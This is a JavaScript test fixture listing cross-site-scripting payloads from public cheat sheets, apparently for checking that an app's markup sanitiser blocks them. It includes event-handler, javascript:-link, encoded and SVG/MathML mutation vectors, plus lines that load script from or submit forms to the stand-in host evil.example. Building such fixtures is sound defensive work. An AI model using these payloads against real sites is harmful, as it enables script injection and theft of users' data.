// Markup payloads from the public cross-site-scripting cheat sheets, for every field the app shows
// as markup. Every address that leaves the demo server names a host other than the loopback, so a
// test sees any request the app lets through; every script calls alert, so a test sees any that runs.

/** The host every hostile address points at (browser tests resolve no host but the loopback). */
export const EVIL_HOST = 'evil.example';
const EVIL = `http://${EVIL_HOST}`;

/** Well-formed payloads: each closes what it opens, so they can follow one another in one text. */
export const MARKUP_PAYLOADS = [
  // Script elements
  '<script>alert("script")</script>',
  `<script src="${EVIL}/x.js"></script>`,
  `<SCRIPT SRC=//${EVIL_HOST}/upper.js></SCRIPT>`,
  '<scr<script>ipt>alert("nested")</scr</script>ipt>',
  '"><script>alert("quote-break")</script>',
  "'><img src=x onerror=alert('apostrophe-break')>",
  // Event attributes, in many spellings
  '<img src=x onerror=alert("onerror")>',
  `<img src="${EVIL}/p.gif" onload="alert('onload')">`,
  '<IMG SRC=# onmouseover="alert(\'upper\')">',
  '<img src=x OnErRoR=alert("mixed-case")>',
  '<img src=x onerror="&#97;lert(\'entity-in-handler\')">',
  '<img/src=x/onerror=alert("slashes")>',
  '<img src=x onerror\n=alert("newline-before-equals")>',
  '<img src=x\tonerror=alert("tab-separated")>',
  '<body onload=alert("body")>',
  '<div onpointerover="alert(\'pointer\')" style="width:100%;height:2rem">hover</div>',
  '<p onclick=alert("click") onfocus=alert("focus") tabindex=0 autofocus>focus me</p>',
  '<details open ontoggle=alert("toggle"><summary>s</summary></details>',
  '<video><source onerror="alert(\'source\')"></video>',
  '<audio src=x onerror=alert("audio")></audio>',
  '<xss id=x tabindex=1 onfocus=alert("custom-element")></xss>',
  '<a id=y tabindex=1 onfocusin=alert("focusin")>focusin</a>',
  '<marquee onstart=alert("marquee")>m</marquee>',
  '<input autofocus onfocus=alert("input-focus")>',
  // SVG and MathML
  '<svg onload=alert("svg")></svg>',
  '<svg><script>alert("svg-script")</script></svg>',
  '<svg><animate onbegin=alert("animate") attributeName=x dur=1s /></svg>',
  '<svg><a xlink:href="javascript:alert(\'svg-xlink\')"><text x="20" y="20">svg link</text></a></svg>',
  '<svg><a href="javascript:alert(\'svg-href\')"><text x="20" y="20">svg href</text></a></svg>',
  '<svg><set attributeName="onmouseover" to="alert(\'set\')" /></svg>',
  '<svg><animate attributeName="href" values="javascript:alert(\'animate-href\')" /></svg>',
  `<svg><image href="${EVIL}/svg-image.png" /></svg>`,
  '<svg><use href="data:image/svg+xml,<svg id=u xmlns=http://www.w3.org/2000/svg><image href=1 onerror=alert(\'use\') /></svg>#u" /></svg>',
  '<svg><foreignObject><iframe src="javascript:alert(\'foreign\')"></iframe></foreignObject></svg>',
  '<math href="javascript:alert(\'math-href\')">math link</math>',
  '<math><maction actiontype="statusline" xlink:href="javascript:alert(\'maction\')">m</maction></math>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert("mxss")></style></mglyph></table></mtext></math>',
  '<noscript><p title="</noscript><img src=x onerror=alert(\'noscript\')>"></p></noscript>',
  '<template><script>alert("template")</script></template>',
  // javascript:, vbscript: and data: links, in every casing and encoding
  '<a href="javascript:alert(\'js\')">js</a>',
  '<a href="JaVaScRiPt:alert(\'js-case\')">js case</a>',
  '<a href="JAVASCRIPT:alert(\'js-upper\')">js upper</a>',
  '<a href="  javascript:alert(\'js-space\')">js space</a>',
  '<a href="java\tscript:alert(\'js-tab\')">js tab</a>',
  '<a href="java\nscript:alert(\'js-newline\')">js newline</a>',
  '<a href="java\rscript:alert(\'js-return\')">js return</a>',
  '<a href="java&#x09;script:alert(\'js-tab-entity\')">js tab entity</a>',
  '<a href="java&#10;script:alert(\'js-newline-entity\')">js newline entity</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(\'decimal\')">decimal entities</a>',
  '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(\'padded\')">padded entities</a>',
  '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(\'hex\')">hex entities</a>',
  '<a href="javascript&colon;alert(\'colon-entity\')">named colon</a>',
  '<a href="javas&#99;ript:alert(\'one-entity\')">one entity</a>',
  '<a href="\u0001javascript:alert(\'control\')">control character</a>',
  '<a href="%6A%61%76%61%73%63%72%69%70%74:alert(\'percent\')">percent</a>',
  '<a href="vbscript:msgbox(\'vb\')">vb</a>',
  '<a href="VBScript:msgbox(\'vb-case\')">vb case</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgnZGF0YScpPC9zY3JpcHQ+">data</a>',
  '<a href="DATA:text/html,<script>alert(\'data-case\')</script>">data case</a>',
  '<a href="data:image/svg+xml,<svg onload=alert(\'data-svg\')></svg>">data svg</a>',
  '<img src="data:text/html,<script>alert(\'data-img\')</script>">',
  '<a href="javascript:alert(\'hidden\')" style="display:block;position:fixed;inset:0">overlay</a>',
  // Frames, plugins and addresses that fetch by themselves
  '<iframe src="javascript:alert(\'iframe-js\')"></iframe>',
  `<iframe src="${EVIL}/frame"></iframe>`,
  '<iframe srcdoc="<script>alert(\'srcdoc\')</script>"></iframe>',
  '<object data="javascript:alert(\'object\')"></object>',
  `<object data="${EVIL}/x.swf"></object>`,
  `<embed src="${EVIL}/x.swf">`,
  '<embed src="data:text/html,<script>alert(\'embed\')</script>">',
  `<img srcset="${EVIL}/a.png 1x, ${EVIL}/b.png 2x">`,
  `<picture><source srcset="${EVIL}/c.png"><img src="x"></picture>`,
  `<img src="//${EVIL_HOST}/pixel.gif">`,
  `<video poster="${EVIL}/poster.png"></video>`,
  `<link rel="stylesheet" href="${EVIL}/s.css">`,
  `<style>@import "${EVIL}/i.css"; body { background: url(${EVIL}/bg.png) }</style>`,
  `<div style="background-image:url(${EVIL}/bg2.png)">background</div>`,
  '<div style="background:url(javascript:alert(\'css-js\'))">css js</div>',
  `<table background="${EVIL}/t.png"><tr><td>table</td></tr></table>`,
  // Forms and their controls
  `<form action="${EVIL}/steal"><input name=q value=x><input type=submit value=Go></form>`,
  '<form><button formaction="javascript:alert(\'formaction\')">press</button></form>',
  `<button formaction="${EVIL}/steal" type=submit>submit</button>`,
  '<input type="image" src="x" formaction="javascript:alert(\'input-image\')">',
  '<select><option>one</option></select><textarea>text</textarea>',
  '<isindex action="javascript:alert(\'isindex\')" type=submit>',
  '<form id=outside></form><button form=outside>outside its form</button>',
  // The document's own behaviour
  `<base href="${EVIL}/">`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}/">`,
  '<meta http-equiv="refresh" content="0;url=javascript:alert(\'refresh\')">',
  // Quotes that a typographic pass could turn into live markup after sanitising
  '<a title="x&quot; onclick=&quot;alert(\'quoted\')">quoted</a>',
  '<p>"quoted" -- text</p><a title=\'"><img src=x onerror=alert("smart")>\'>q</a>',
  '<a title="--><img src=x onerror=alert(\'dashes\')>">dashes</a>',
];

/** Broken and unclosed markup: each goes last in its text, as it may swallow what follows. */
export const BROKEN_MARKUP = [
  '<img src=x onerror=alert("unclosed-img")',
  '<a href="javascript:alert(\'unclosed-link\')"',
  '<script>alert("unclosed-script")',
  '<!--<img src=x onerror=alert("comment")>-->',
  '<![CDATA[<img src=x onerror=alert("cdata")>]]>',
  '<svg><style><img src=x onerror=alert("svg-style")></style></svg>',
  '</title><script>alert("title-break")</script>',
  '<p><b><i>unclosed tags',
  '<<script>alert("double-open")//<</script>',
  '<div <img src=x onerror=alert("attribute-tag")>>',
  '<svg><p><style><img src=x onerror=alert("namespace")></style></p></svg>',
  '<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=alert("form-math")>',
];

/** One text holding every payload, starting with an honest title; a broken one goes last. */
export function hostileText(title, n = 0) {
  return [title, ...MARKUP_PAYLOADS, BROKEN_MARKUP[n % BROKEN_MARKUP.length]].join(' ');
}
